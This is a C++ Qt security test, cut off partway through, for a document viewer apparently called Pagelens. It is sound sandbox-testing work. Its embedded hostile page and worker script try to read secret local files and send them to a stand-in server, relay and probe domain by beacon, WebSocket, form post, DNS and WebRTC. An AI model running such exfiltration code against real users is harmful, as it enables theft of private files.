// SPDX-License-Identifier: GPL-3.0-or-later
// A hostile page on the real program: it tries every channel to read a file
// outside its site and a web address, then to send what it got out, online
// and offline. A web server (TCP) and a WebRTC relay (UDP and TCP) stand in for
// the web; strace records every network call the program makes. Its own
// site's pictures, styles, scripts and fonts beside it and in ../ still show.
// Pages with FIFOs let the program end. needs-display
#include "PagelensRun.h"

#include <QBuffer>
#include <QHostAddress>
#include <QImage>
#include <QNetworkDatagram>
#include <QRandomGenerator>
#include <QTcpServer>
#include <QTcpSocket>
#include <QUdpSocket>
#include <QtEndian>

#include <cctype>

#include <sys/stat.h>

using namespace e2e;

namespace {

// The probes. @OUT@ is the folder of the secrets relative to the page, @FILE@
// the same as a file: address, @REMOTE@ the web server, @TURN_UDP@ and
// @TURN_TCP@ the relay's ports, @PROBE@ a domain only this run asks for.
// Each result is "none" or "read:" and what came back; all of them end up in
// the title, which the window caption shows.
constexpr const char ProbePage[] = R"HTML(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>probing</title>
<link id="cssOut" rel="stylesheet" href="@OUT@secret.txt">
<link id="cssSheetOut" rel="stylesheet" href="@OUT@secret.css">
<script src="x.js"></script>
<link rel="stylesheet" href="../_static/style.css">
<script src="../_static/static.js"></script>
<script src="@OUT@secret.txt"></script>
</head><body>
<link rel="preconnect" href="http://preconnect.@PROBE@/">
<link rel="dns-prefetch" href="http://dnsprefetch.@PROBE@/">
<p id="styled">styled</p>
<img id="own" src="own.png"><img id="staticPic" src="../_static/logo.png"><img id="outPic" src="@OUT@secret.png">
<svg width="10" height="10"><use id="sprite" href="../_static/icons.svg#box" width="10" height="10"/></svg>
<iframe id="frameOut" src="@OUT@secret.htm"></iframe>
<iframe id="frameAbs" src="@FILE@secret.htm"></iframe>
<iframe id="frameDir" src="@OUT@"></iframe>
<iframe id="frameIn" src="inner.htm"></iframe>
<object id="objectOut" data="@OUT@secret.txt" type="text/plain"></object>
<object id="objectThere" data="@OUT@secret.htm"></object><object id="objectMissing" data="@OUT@missing.htm"></object>
<iframe name="sink" id="sink"></iframe>
<form id="form" method="post" action="@REMOTE@/form" target="sink"><input name="d" id="formData"></form>
<script>
'use strict';
const REMOTE = '@REMOTE@';
const R = {};
const waits = [];
const outside = [];
function text(v) { return String(v).replace(/[\s|]+/g, ' ').trim().slice(0, 40); }
function probe(key, f, isOutside) {
    if (isOutside)
        outside.push(key);
    waits.push(Promise.race([
        Promise.resolve().then(f).then(
            v => { R[key] = v === null || v === undefined || v === '' ? 'none' : 'read:' + text(v); },
            () => { R[key] = 'none'; }),
        new Promise(done => setTimeout(() => { if (!(key in R)) R[key] = 'late'; done(); }, 20000))]));
}
const loaded = new Promise(done => window.addEventListener('load', done));
function frameText(id) {
    return loaded.then(() => {
        const d = document.getElementById(id).contentDocument;
        return d && d.body ? d.body.innerText : null;
    });
}
function xhr(url) {
    return new Promise((ok, no) => {
        const x = new XMLHttpRequest();
        x.onload = () => ok(x.status === 200 ? x.responseText : null);
        x.onerror = () => no();
        x.open('GET', url);
        x.send();
    });
}
function pixel(context, picture) {
    context.drawImage(picture, 0, 0);
    return Array.from(context.getImageData(0, 0, 1, 1).data).join(',');
}
const outPic = document.getElementById('outPic');
probe('frameOut', () => frameText('frameOut'), true);
probe('frameAbs', () => frameText('frameAbs'), true);
probe('frameDir', () => frameText('frameDir'), true);
probe('objectOut', () => frameText('objectOut'), true);
probe('canvasOut', () => loaded.then(() => pixel(document.createElement('canvas').getContext('2d'), outPic)), true);
probe('offscreenOut', () => loaded.then(() => pixel(new OffscreenCanvas(4, 4).getContext('2d'), outPic)), true);
probe('webgl', () => document.createElement('canvas').getContext('webgl') ? 'available' : null, true);
probe('webgl2', () => document.createElement('canvas').getContext('webgl2') ? 'available' : null, true);
probe('videoFrameApi', () => typeof VideoFrame === 'function' ? 'available' : null, true);
probe('imageDecoderApi', () => typeof ImageDecoder === 'function' ? 'available' : null, true);
probe('videoFrameOwn', () => loaded.then(() => {
    const frame = new VideoFrame(document.getElementById('own'), {timestamp: 0});
    const pixels = new Uint8Array(frame.allocationSize());
    return frame.copyTo(pixels).then(() => pixels.slice(0, 4).join(','));
}), true);
probe('imageDecoderOut', () => fetch('@OUT@secret.png').then(r => new ImageDecoder({data: r.body, type: 'image/png'}).decode())
    .then(d => d.image.codedWidth), true);
probe('cssSheetOut', () => loaded.then(() => {
    const sheet = document.getElementById('cssSheetOut').sheet;
    return sheet ? Array.from(sheet.cssRules).map(r => r.cssText).join(' ') || null : null;
}), true);
probe('linkScript', () => loaded.then(() => typeof linkLeaked === 'undefined' ? null : linkLeaked), true);
probe('objectAnswer', () => {
    function answer(id) {
        return new Promise(done => {
            const object = document.getElementById(id);
            object.addEventListener('load', () => done('load'));
            object.addEventListener('error', () => done('error'));
            loaded.then(() => setTimeout(() => done('nothing'), 3000));
        });
    }
    return Promise.all([answer('objectThere'), answer('objectMissing')])
        .then(a => a[0] === a[1] ? null : 'existing ' + a[0] + ', missing ' + a[1]);
}, true);
probe('rangePast', () => new Promise(ok => {
    const x = new XMLHttpRequest();
    x.open('GET', 'twelve.txt');
    x.setRequestHeader('Range', 'bytes=100-');
    x.onload = () => ok(x.status === 206 || x.status === 200 ? x.responseText || 'empty' : null);
    x.onerror = () => ok(null);
    x.send();
}), true);
probe('rangeMalformed', () => new Promise(ok => {
    const x = new XMLHttpRequest();
    x.open('GET', 'twelve.txt');
    x.setRequestHeader('Range', 'bytes=9-3');
    x.onload = () => ok(x.status === 206 ? x.responseText || 'empty' : null);
    x.onerror = () => ok(null);
    x.send();
}), true);
probe('rangeIn', () => new Promise(ok => {
    const x = new XMLHttpRequest();
    x.open('GET', 'twelve.txt');
    x.setRequestHeader('Range', 'bytes=6-');
    x.onload = () => ok(x.status + ' ' + x.responseText);
    x.onerror = () => ok(null);
    x.send();
}));
probe('cssOut', () => loaded.then(() => {
    const sheet = document.getElementById('cssOut').sheet;
    return sheet ? Array.from(sheet.cssRules).map(r => r.cssText).join(' ') || 'empty sheet' : null;
}), true);
probe('scriptOut', () => loaded.then(() => typeof leaked === 'undefined' ? null : leaked), true);
probe('jsonOut', () => import('@OUT@secret.json', {assert: {type: 'json'}}).then(m => JSON.stringify(m.default)), true);
probe('fetchOut', () => fetch('@OUT@secret.txt').then(r => r.text()), true);
probe('fetchAbs', () => fetch('@FILE@secret.txt').then(r => r.text()), true);
probe('xhrOut', () => xhr('@OUT@secret.txt'), true);
probe('xhrAbs', () => xhr('@FILE@secret.txt'), true);
probe('fetchRemote', () => fetch(REMOTE + '/fetch').then(r => r.text()), true);
probe('xhrRemote', () => xhr(REMOTE + '/xhr'), true);
probe('workerOut', () => new Promise((ok, no) => {
    const worker = new Worker('worker.js');
    worker.onmessage = e => ok(e.data);
    worker.onerror = () => no();
    worker.postMessage(REMOTE);
}), true);
probe('dataFrame', () => new Promise(ok => {
    window.addEventListener('message', e => { if (e.data && 'dataFrame' in e.data) ok(e.data.dataFrame); });
    const frame = document.createElement('iframe');
    frame.src = 'data:text/html,' + encodeURIComponent('<script>var x = new XMLHttpRequest();'
        + 'x.onload = function () { parent.postMessage({dataFrame: x.responseText}, "*"); };'
        + 'x.onerror = function () { parent.postMessage({dataFrame: null}, "*"); };'
        + 'x.open("GET", "' + REMOTE + '/dataframe"); x.send();<\/script>');
    document.body.appendChild(frame);
}), true);
probe('frameIn', () => frameText('frameIn'));
probe('xhrIn', () => xhr('inside.txt'));
probe('fetchIn', () => fetch('inside.txt').then(r => r.ok ? r.text() : null));
probe('jsonIn', () => import('./inside.json', {assert: {type: 'json'}}).then(m => m.default.s));
probe('storage', () => { localStorage.setItem('k', 'kept'); return localStorage.getItem('k'); });
probe('ownPic', () => loaded.then(() => document.getElementById('own').naturalWidth || null));
probe('staticPic', () => loaded.then(() => document.getElementById('staticPic').naturalWidth || null));
probe('staticStyle', () => loaded.then(() =>
    getComputedStyle(document.getElementById('styled')).color === 'rgb(1, 2, 3)' ? 'applied' : null));
probe('staticScript', () => window.staticRan ? 'ran' : null);
probe('staticFont', () => loaded.then(() => document.fonts.load('16px probefont')).then(f => f.length ? 'loaded' : null));
probe('staticSprite', () => loaded.then(() => document.getElementById('sprite').getBBox().width || null));
probe('remotePic', () => new Promise(ok => {
    const picture = new Image();
    picture.onload = () => ok('shown');
    picture.onerror = () => ok(null);
    picture.src = REMOTE + '/pic.png';
}));
function gather(RTC) {
    return new Promise(ok => {
        if (typeof RTC !== 'function')
            return ok(null);
        const pc = new RTC({iceServers: [
            {urls: 'stun:stun.@PROBE@:3478'},
            {urls: 'turn:127.0.0.1:@TURN_UDP@?transport=udp', username: 'u', credential: 'c'},
            {urls: 'turn:127.0.0.1:@TURN_TCP@?transport=tcp', username: 'u', credential: 'c'},
            {urls: 'turn:turn.@PROBE@:3478?transport=tcp', username: 'u', credential: 'c'}]});
        pc.createDataChannel('d');
        pc.onicecandidate = e => { if (!e.candidate) ok('gathered'); };
        pc.createOffer().then(offer => pc.setLocalDescription(offer));
        setTimeout(() => ok('gathering'), 6000);
    });
}
probe('webrtc', () => gather(window.RTCPeerConnection || window.webkitRTCPeerConnection), true);
// A frame that no load filled has a window of its own, made at once.
probe('webrtcFrame', () => {
    const frame = document.createElement('iframe');
    document.body.appendChild(frame);
    return gather(frame.contentWindow.RTCPeerConnection);
}, true);

// Then whatever was read goes out by every way there is.
Promise.all(waits).then(() => {
    const got = outside.filter(k => R[k] !== 'none').map(k => R[k]).join(' ') || 'nothing';
    const data = encodeURIComponent(got);
    new Image().src = REMOTE + '/img?d=' + data;
    new Image().src = 'http://dns.@PROBE@/x.png?d=' + data;
    navigator.sendBeacon(REMOTE + '/beacon', got);
    try {
        const socket = new WebSocket(REMOTE.replace('http:', 'ws:') + '/ws');
        socket.onopen = () => socket.send(got);
    } catch (e) {
    }
    document.getElementById('formData').value = got;
    document.getElementById('form').submit();
    return new Promise(done => {
        document.getElementById('sink').addEventListener('load', done);
        setTimeout(done, 3000);
    });
}).then(() => {
    document.title = 'R ' + Object.keys(R).sort().map(k => k + '=' + R[k]).join(' | ');
});
</script></body></html>
)HTML";

constexpr const char WorkerScript[] = R"JS(
onmessage = function (e) {
    function xhr(url) {
        return new Promise(function (ok) {
            var x = new XMLHttpRequest();
            x.onload = function () { ok(x.status === 200 ? x.responseText : ''); };
            x.onerror = function () { ok(''); };
            x.open('GET', url);
            x.send();
        });
    }
    Promise.all([xhr('@OUT@secret.txt'), xhr(e.data + '/worker'),
                 fetch('@OUT@secret.txt').then(function (r) { return r.text(); }, function () { return ''; })])
        .then(function (got) { postMessage(got.join('') || null); });
};
)JS";

// A page that moves the main frame to a blob: document of its own making,
// which asks for files by absolute address (@OWN@ the page's folder, @HOME@ the
// secrets' folder) and for the web.
constexpr const char BlobPage[] = R"HTML(<!DOCTYPE html>
<html><head><title>blob</title></head><body><script>
const probes = `
'use strict';
const R = {};
function xhr(url) {
    return new Promise(ok => {
        const x = new XMLHttpRequest();
        x.onload = () => ok(x.status === 200 ? x.responseText : null);
        x.onerror = () => ok(null);
        try { x.open('GET', url); x.send(); } catch (e) { ok(null); }
    });
}
function keep(key, p) {
    return p.then(v => v, () => null).then(v => { R[key] = v ? 'read:' + String(v).trim().slice(0, 40) : 'none'; });
}
Promise.all([
    keep('blobOut', xhr(location.origin + '@HOME@secret.txt')),
    keep('blobAbs', xhr('file://@HOME@secret.txt')),
    keep('blobIn', xhr(location.origin + '@OWN@inside.txt')),
    keep('blobFetchRemote', fetch('@REMOTE@/blobfetch').then(r => r.text())),
    keep('blobXhrRemote', xhr('@REMOTE@/blobxhr')),
]).then(() => {
    document.title = 'R ' + Object.keys(R).sort().map(k => k + '=' + R[k]).join(' | ');
});
`;
const html = '<!DOCTYPE html><title>made</title><script>' + probes + '<\/script>';
location.href = URL.createObjectURL(new Blob([html], {type: 'text/html'}));
</script></body></html>
)HTML";

QByteArray filled(const char *text, const QHash<QString, QString> &values)
{
    QString page = QString::fromUtf8(text);
    for (auto it = values.cbegin(); it != values.cend(); ++it)
        page.replace(it.key(), it.value());
    return page.toUtf8();
}

bool writePicture(const QString &path, QColor color)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QImage picture(4, 4, QImage::Format_RGB32);
    picture.fill(color);
    return picture.save(path, "PNG");
}

// The web, as far as this test goes: a web server that answers every request
// (a picture for pictures, "remote" otherwise, to any origin), a WebRTC relay's
// UDP and TCP ports that answer nothing. Each keeps what reached it.
class TStandIns : public QObject
{
public:
    TStandIns()
    {
        m_web.listen(QHostAddress::LocalHost);
        m_turnTcp.listen(QHostAddress::LocalHost);
        m_turnUdp.bind(QHostAddress::LocalHost, 0);
        connect(&m_web, &QTcpServer::newConnection, this, [this] { take(m_web, true); });
        connect(&m_turnTcp, &QTcpServer::newConnection, this, [this] { take(m_turnTcp, false); });
        connect(&m_turnUdp, &QUdpSocket::readyRead, this, [this] { drain(); });
        QBuffer buffer(&m_picture);
        QImage picture(2, 2, QImage::Format_RGB32);
        picture.fill(Qt::blue);
        buffer.open(QIODevice::WriteOnly);
        picture.save(&buffer, "PNG");
    }

    bool ready() const
    {
        return m_web.isListening() && m_turnTcp.isListening() && m_turnUdp.state() == QAbstractSocket::BoundState;
    }
    QString webBase() const { return QStringLiteral("http://127.0.0.1:%1").arg(m_web.serverPort()); }
    quint16 turnTcpPort() const { return m_turnTcp.serverPort(); }
    quint16 turnUdpPort() const { return m_turnUdp.localPort(); }

    // What arrived, once the program has ended: the kernel holds it by then.
    void settle()
    {
        for (int round = 0; round < 3; ++round) {
            while (m_web.waitForNewConnection(0))
                take(m_web, true);
            while (m_turnTcp.waitForNewConnection(0))
                take(m_turnTcp, false);
            for (QTcpSocket *socket : std::as_const(m_sockets))
                socket->waitForReadyRead(0);
            drain();
            QCoreApplication::processEvents();
        }
    }

    QByteArray webTraffic() const { return m_webData; }
    int turnTcpConnections() const { return m_turnTcpConnections; }
    QByteArray turnUdpData() const { return m_udpData; }
    int turnUdpDatagrams() const { return m_udpDatagrams; }
    // Whether a request line for path (up to "?" or a blank) reached the web server.
    bool asked(const QString &path) const
    {
        const QRegularExpression line(QStringLiteral("(^|\\n)[A-Z]+ %1[ ?]").arg(QRegularExpression::escape(path)));
        return line.match(QString::fromLatin1(m_webData)).hasMatch();
    }

private:
    void take(QTcpServer &server, bool web)
    {
        while (QTcpSocket *socket = server.nextPendingConnection()) {
            m_sockets.append(socket);
            if (!web)
                ++m_turnTcpConnections;
            connect(socket, &QTcpSocket::readyRead, this, [this, socket, web] {
                const QByteArray data = socket->readAll();
                (web ? m_webData : m_turnTcpData) += data;
                if (!web || !data.contains("\r\n\r\n"))
                    return;
                const bool picture = data.contains(".png") || data.startsWith("GET /img");
                const QByteArray body = picture ? m_picture : QByteArray("remote");
                socket->write("HTTP/1.1 200 OK\r\nContent-Type: " + QByteArray(picture ? "image/png" : "text/plain")
                              + "\r\nAccess-Control-Allow-Origin: *\r\nContent-Length: "
                              + QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
                socket->disconnectFromHost();
            });
        }
    }

    void drain()
    {
        while (m_turnUdp.hasPendingDatagrams()) {
            m_udpData += m_turnUdp.receiveDatagram().data();
            ++m_udpDatagrams;
        }
    }

    QTcpServer m_web;
    QTcpServer m_turnTcp;
    QUdpSocket m_turnUdp;
    QList<QTcpSocket *> m_sockets;
    QByteArray m_picture;
    QByteArray m_webData;
    QByteArray m_turnTcpData;
    QByteArray m_udpData;
    int m_turnTcpConnections = 0;
    int m_udpDatagrams = 0;
};

// The calls of a trace, one a line: a call that another thread interrupted
// ("<unfinished ...>") is joined with its end ("<... sendmmsg resumed>").
// Each call of the trace, "thread call(...) = result", with a call that
// strace split around another thread's joined again.
QList<QByteArray> traceCalls(const QByteArray &trace)
{
    QList<QByteArray> calls;
    QHash<QByteArray, QByteArray> pending; // by thread
    static const QByteArray unfinished = "<unfinished ...>";
    for (const QByteArray &line : trace.split('\n')) {
        const qsizetype blank = line.indexOf(' ');
        const QByteArray thread = line.left(blank);
        const QByteArray call = line.mid(blank + 1);
        if (call.endsWith(unfinished)) {
            pending.insert(thread, line.chopped(unfinished.size()));
        } else if (call.startsWith("<... ") && pending.contains(thread)) {
            calls.append(pending.take(thread) + call.mid(call.indexOf('>') + 1));
        } else if (!line.isEmpty()) {
            calls.append(line);
        }
    }
    return calls;
}

// The bytes of the first quoted buffer of a call, as strace escaped them.
QByteArray firstBuffer(const QByteArray &call)
{
    QByteArray bytes;
    qsizetype i = call.indexOf('"');
    if (i < 0)
        return bytes;
    for (++i; i < call.size() && call.at(i) != '"'; ++i) {
        char c = call.at(i);
        if (c == '\\' && i + 1 < call.size()) {
            const char e = call.at(++i);
            static const QByteArray plain = "ntvfr";
            static const QByteArray meant = "\n\t\v\f\r";
            if (e == 'x' && i + 2 < call.size()) {
                c = char(call.mid(i + 1, 2).toInt(nullptr, 16));
                i += 2;
            } else if (e >= '0' && e <= '7') {
                qsizetype end = i;
                while (end < i + 3 && end < call.size() && call.at(end) >= '0' && call.at(end) <= '7')
                    ++end;
                c = char(call.mid(i, end - i).toInt(nullptr, 8));
                i = end - 1;
            } else {
                c = plain.contains(e) ? meant.at(plain.indexOf(e)) : e;
            }
        }
        bytes.append(c);
    }
    return bytes;
}

// The host look-ups among the program's calls, and nothing else: a packet or
// connect to a name server (port 53), a host request to the name service cache
// (its header says which database it asks: user and group look-ups go there
// too), a connect to the resolver service, and a call of the C library's
// resolver (the preloaded library's log). A connect to a socket that does not
// exist is no look-up.
QList<QByteArray> hostLookups(const QList<QByteArray> &calls, const QByteArray &resolverLog)
{
    QList<QByteArray> lookups;
    QSet<QByteArray> cacheSockets; // "thread fd" of sockets connected to the cache
    for (const QByteArray &line : calls) {
        const qsizetype blank = line.indexOf(' ');
        const qsizetype open = line.indexOf('(', blank);
        if (blank < 0 || open < 0)
            continue;
        const QByteArray thread = line.left(blank);
        const QByteArray name = line.mid(blank + 1, open - blank - 1);
        qsizetype fdEnd = open + 1;
        while (fdEnd < line.size() && std::isdigit(static_cast<unsigned char>(line.at(fdEnd))))
            ++fdEnd;
        const QByteArray socket = thread + ' ' + line.mid(open + 1, fdEnd - open - 1);
        const QByteArray result = line.mid(line.lastIndexOf(") = ") + 4);
        const bool connected = result.startsWith('0') || result.contains("EINPROGRESS") || result.contains("EAGAIN");
        if (line.contains("htons(53)") || line.contains(":53]")) {
            lookups.append(line);
        } else if (name == "connect" && line.contains("nscd/socket")) {
            if (connected)
                cacheSockets.insert(socket);
        } else if (name == "connect" && line.contains("/run/systemd/resolve/")) {
            if (connected)
                lookups.append(line);
        } else if (cacheSockets.contains(socket) && (name == "sendto" || name == "sendmsg")) {
            // request_header: version, type, key length (int32 each), then the key.
            const QByteArray request = firstBuffer(line);
            if (request.size() < 12)
                continue;
            const int type = qFromLittleEndian<qint32>(request.constData() + 4);
            // GETHOSTBYNAME(v6), GETHOSTBYADDR(v6), GETFDHST, GETAI
            if (QList<int>{4, 5, 6, 7, 13, 14}.contains(type))
                lookups.append("name service cache: " + request.mid(12));
        }
    }
    // A display reached over the network is the session's look-up, not a page's.
    const QByteArray displayVariable = qgetenv("DISPLAY");
    const QByteArray display = displayVariable.left(qMax<qsizetype>(0, displayVariable.indexOf(':')));
    for (const QByteArray &call : resolverLog.split('\n')) {
        const QByteArray host = call.mid(call.indexOf(' ') + 1);
        if (!call.isEmpty() && (display.isEmpty() || host != display))
            lookups.append("C library: " + call);
    }
    return lookups;
}

// Results of one run of the program on a page: what the page reported, what
// reached the stand-ins, and what the trace tells.
using TResults = QHash<QString, QString>;

} // namespace

class THostileSiteTest : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void initTestCase();
    void channels_data();
    void channels();
    void fifoFrameLetsTheProgramEnd();
    void shownFileBecomesFifo();

private:
    const TResults &resultsOf(const QString &scenario);
    TResults run(const QString &page, bool offline);
    QString root(const QString &name = QString()) const { return m_root.filePath(name); }

    QTemporaryDir m_root;
    QByteArray m_secret;
    QString m_probeDomain;
    QHash<QString, TResults> m_results;
};

void THostileSiteTest::initTestCase()
{
    QVERIFY(m_root.isValid());
    QVERIFY(QFileInfo(QStringLiteral("/usr/bin/strace")).isExecutable());
    const QString random = QString::number(QRandomGenerator::global()->generate64(), 16);
    m_secret = "S3CRET" + random.toLatin1();
    m_probeDomain = QStringLiteral("pagelens-probe-%1.invalid").arg(random);
    // The user's files, beside the site: what the page must not read.
    QVERIFY(writeFile(root("home/secret.txt"), "var leaked = \"" + m_secret + "\";\n"));
    QVERIFY(writeFile(root("home/secret.htm"), "<html><body>" + m_secret + "</body></html>"));
    QVERIFY(writeFile(root("home/secret.json"), "{\"s\": \"" + m_secret + "\"}"));
    QVERIFY(writePicture(root("home/secret.png"), QColor(200, 10, 20)));
    QVERIFY(writeFile(root("home/secret.css"), "#s" + m_secret + " { color: red; }\n"));
    QVERIFY(writeFile(root("home/.env"), "var linkLeaked = \"" + m_secret + "\";\n"));
    // A link in the site to a file outside it, named like a script.
    QVERIFY(QDir().mkpath(root("site/lib")));
    QVERIFY(QFile::link(root("home/.env"), root("site/lib/x.js")));
    QVERIFY(writeFile(root("site/lib/twelve.txt"), "hello world!"));
    // The site: its index page, a page in lib/ and the theme's files in _static/.
    QVERIFY(writeFile(root("site/index.html"), "<html><body>index</body></html>"));
    QVERIFY(writeFile(root("site/lib/inside.txt"), "inside"));
    QVERIFY(writeFile(root("site/lib/inside.json"), "{\"s\": \"inside\"}"));
    QVERIFY(writeFile(root("site/lib/inner.htm"), "<html><body>inner</body></html>"));
    QVERIFY(writePicture(root("site/lib/own.png"), QColor(10, 200, 20)));
    QVERIFY(writePicture(root("site/_static/logo.png"), QColor(10, 20, 200)));
    QVERIFY(writeFile(root("site/_static/style.css"), "@font-face { font-family: probefont; src: url(probe.ttf); }\n"
                                                      "#styled { color: rgb(1, 2, 3); font-family: probefont; }\n"));
    QVERIFY(writeFile(root("site/_static/static.js"), "window.staticRan = true;\n"));
    QVERIFY(writeFile(root("site/_static/icons.svg"),
                      "<svg xmlns=\"http://www.w3.org/2000/svg\"><symbol id=\"box\" viewBox=\"0 0 10 10\">"
                      "<rect width=\"10\" height=\"10\"/></symbol></svg>"));
    QVERIFY(
        QFile::copy(QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf"), root("site/_static/probe.ttf")));
    const QHash<QString, QString> relative = {{QStringLiteral("@OUT@"), QStringLiteral("../../home/")}};
    QVERIFY(writeFile(root("site/lib/worker.js"), filled(WorkerScript, relative)));
}

TResults THostileSiteTest::run(const QString &page, bool offline)
{
    TResults results;
    TStandIns standIns;
    if (!standIns.ready())
        return results;
    const QHash<QString, QString> values = {
        {QStringLiteral("@OUT@"), QStringLiteral("../../home/")},
        {QStringLiteral("@FILE@"), QStringLiteral("file://") + root("home/")},
        {QStringLiteral("@HOME@"), root("home/")},
        {QStringLiteral("@OWN@"), root("site/lib/")},
        {QStringLiteral("@REMOTE@"), standIns.webBase()},
        {QStringLiteral("@TURN_UDP@"), QString::number(standIns.turnUdpPort())},
        {QStringLiteral("@TURN_TCP@"), QString::number(standIns.turnTcpPort())},
        {QStringLiteral("@PROBE@"), m_probeDomain},
    };
    const QString file = root(QStringLiteral("site/lib/%1.htm").arg(page));
    if (!writeFile(file, filled(page == QLatin1String("blob") ? BlobPage : ProbePage, values)))
        return results;

    TPagelensRun program;
    const QString trace = program.home() + QStringLiteral("/network.trace");
    program.setNetworkTrace(trace);
    if (!program.writeSettings(offline ? "[Common]\nCloseOnEscape=1\nOfflineMode=1\n"
                                       : "[Common]\nCloseOnEscape=1\nOfflineMode=0\n")
        || !program.start({file}))
        return results;
    const QRegularExpression reported(QStringLiteral("^R (.*) - Pagelens$"));
    if (!program.waitCaption(reported, 120000)) {
        results.insert(QStringLiteral("caption"), program.caption());
        return results;
    }
    const QString caption = program.caption();
    results.insert(QStringLiteral("page saw the secret"),
                   caption.contains(QString::fromLatin1(m_secret)) ? QStringLiteral("yes") : QStringLiteral("no"));
    for (const QString &entry : reported.match(caption).captured(1).split(QStringLiteral(" | "))) {
        const qsizetype eq = entry.indexOf(QLatin1Char('='));
        results.insert(entry.left(eq), entry.mid(eq + 1));
    }
    if (!program.close() || !program.exitedCleanly()) {
        results.insert(QStringLiteral("exit"), QStringLiteral("unclean"));
        return results;
    }
    standIns.settle();

    auto yesNo = [](bool on) { return on ? QStringLiteral("reached") : QStringLiteral("none"); };
    for (const char *path : {"/img", "/pic.png", "/form", "/beacon", "/ws", "/fetch", "/xhr", "/worker", "/dataframe",
                             "/blobfetch", "/blobxhr"})
        results.insert(QString::fromLatin1(path), yesNo(standIns.asked(QString::fromLatin1(path))));
    results.insert(QStringLiteral("secret sent"),
                   yesNo(standIns.webTraffic().contains(m_secret) || standIns.turnUdpData().contains(m_secret)));
    results.insert(QStringLiteral("relay over UDP"), yesNo(standIns.turnUdpDatagrams() > 0));
    results.insert(QStringLiteral("relay over TCP"), yesNo(standIns.turnTcpConnections() > 0));

    // Every network call of the program and its helpers, as the kernel saw it:
    // one to a network address, or on a socket that leads to one. The probe
    // names also travel between the program's own processes, over local
    // sockets, which is no look-up. Joining a multicast group (mDNS) tells
    // every router on the link; so does a socket on the mDNS port.
    const QList<QByteArray> calls = traceCalls(readFile(trace));
    int inet = 0;
    bool joined = false;
    bool mdnsPort = false;
    for (const QByteArray &line : calls) {
        const QByteArray call = line.mid(line.indexOf(' ') + 1); // after the thread
        if (call.startsWith("setsockopt(")) {
            joined = joined || line.contains("IP_ADD_MEMBERSHIP") || line.contains("IPV6_ADD_MEMBERSHIP")
                     || line.contains("MCAST_JOIN");
            continue;
        }
        if (call.startsWith("bind(")) {
            mdnsPort = mdnsPort || line.contains("htons(5353)");
            continue;
        }
        if (line.contains("sa_family=AF_INET") || line.contains("<TCP") || line.contains("<UDP"))
            ++inet;
    }
    const QList<QByteArray> lookups = hostLookups(calls, readFile(program.resolverLog()));
    const bool lookup = !lookups.isEmpty();
    bool hinted = false;
    for (const QByteArray &what : lookups) {
        hinted = hinted || what.contains("preconnect") || what.contains("dnsprefetch");
        if (offline)
            qWarning("offline look-up: %s", what.left(300).constData());
    }
    results.insert(QStringLiteral("network calls"), inet > 0 ? QStringLiteral("some") : QStringLiteral("none"));
    results.insert(QStringLiteral("name lookups"), lookup ? QStringLiteral("sent") : QStringLiteral("none"));
    results.insert(QStringLiteral("hinted lookups"), hinted ? QStringLiteral("sent") : QStringLiteral("none"));
    results.insert(QStringLiteral("multicast joins"), joined ? QStringLiteral("joined") : QStringLiteral("none"));
    results.insert(QStringLiteral("mDNS port"), mdnsPort ? QStringLiteral("bound") : QStringLiteral("none"));
    return results;
}

const TResults &THostileSiteTest::resultsOf(const QString &scenario)
{
    if (!m_results.contains(scenario)) {
        if (scenario == QLatin1String("blob"))
            m_results.insert(scenario, run(QStringLiteral("blob"), false));
        else
            m_results.insert(scenario, run(scenario, scenario == QLatin1String("offline")));
    }
    return m_results[scenario];
}

void THostileSiteTest::channels_data()
{
    QTest::addColumn<QString>("scenario");
    QTest::addColumn<QString>("key");
    QTest::addColumn<QString>("expected");
    const QString none = QStringLiteral("none");
    auto row = [](const QString &scenario, const char *what, const char *key, const QString &expected) {
        QTest::newRow(qPrintable(scenario + QLatin1String(": ") + QLatin1String(what)))
            << scenario << QString::fromLatin1(key) << expected;
    };
    for (const QString &scenario : {QStringLiteral("online"), QStringLiteral("offline")}) {
        const bool online = scenario == QLatin1String("online");
        const QString reachedOnline = online ? QStringLiteral("reached") : none;
        // Reading a file outside the site, or the web, by every channel: nothing.
        row(scenario, "frame of a file outside, contentDocument", "frameOut", none);
        row(scenario, "frame of a file: address outside", "frameAbs", none);
        row(scenario, "frame of a folder listing", "frameDir", none);
        row(scenario, "object of a file outside, contentDocument", "objectOut", none);
        row(scenario, "canvas getImageData of a picture outside", "canvasOut", none);
        row(scenario, "OffscreenCanvas of a picture outside", "offscreenOut", none);
        row(scenario, "WebGL, which reads pictures back", "webgl", none);
        row(scenario, "WebGL 2", "webgl2", none);
        row(scenario, "WebCodecs VideoFrame, which reads pictures back", "videoFrameApi", none);
        row(scenario, "WebCodecs ImageDecoder", "imageDecoderApi", none);
        row(scenario, "VideoFrame.copyTo of a shown picture", "videoFrameOwn", none);
        row(scenario, "ImageDecoder of a picture outside", "imageDecoderOut", none);
        row(scenario, "cssRules of a style sheet outside", "cssSheetOut", none);
        row(scenario, "a file outside as a script, through a link named x.js", "linkScript", none);
        row(scenario, "object: an existing file outside answers as a missing one", "objectAnswer", none);
        row(scenario, "XMLHttpRequest of a range past the end", "rangePast", none);
        row(scenario, "XMLHttpRequest of a malformed range", "rangeMalformed", none);
        row(scenario, "cssRules of a file outside as a style sheet", "cssOut", none);
        row(scenario, "a file outside as a script", "scriptOut", none);
        row(scenario, "JSON import of a file outside", "jsonOut", none);
        row(scenario, "fetch of a file outside", "fetchOut", none);
        row(scenario, "fetch of a file: address outside", "fetchAbs", none);
        row(scenario, "XMLHttpRequest of a file outside", "xhrOut", none);
        row(scenario, "XMLHttpRequest of a file: address outside", "xhrAbs", none);
        row(scenario, "worker reading outside and the web", "workerOut", none);
        row(scenario, "data: frame reading the web", "dataFrame", none);
        row(scenario, "fetch of the web", "fetchRemote", none);
        row(scenario, "XMLHttpRequest of the web", "xhrRemote", none);
        row(scenario, "the page saw the secret", "page saw the secret", QStringLiteral("no"));
        // What reached the web: never the secret; offline nothing at all.
        row(scenario, "the secret reached the web", "secret sent", none);
        row(scenario, "fetch reached the web", "/fetch", none);
        row(scenario, "XMLHttpRequest reached the web", "/xhr", none);
        row(scenario, "a worker's request reached the web", "/worker", none);
        row(scenario, "a data: frame's request reached the web", "/dataframe", none);
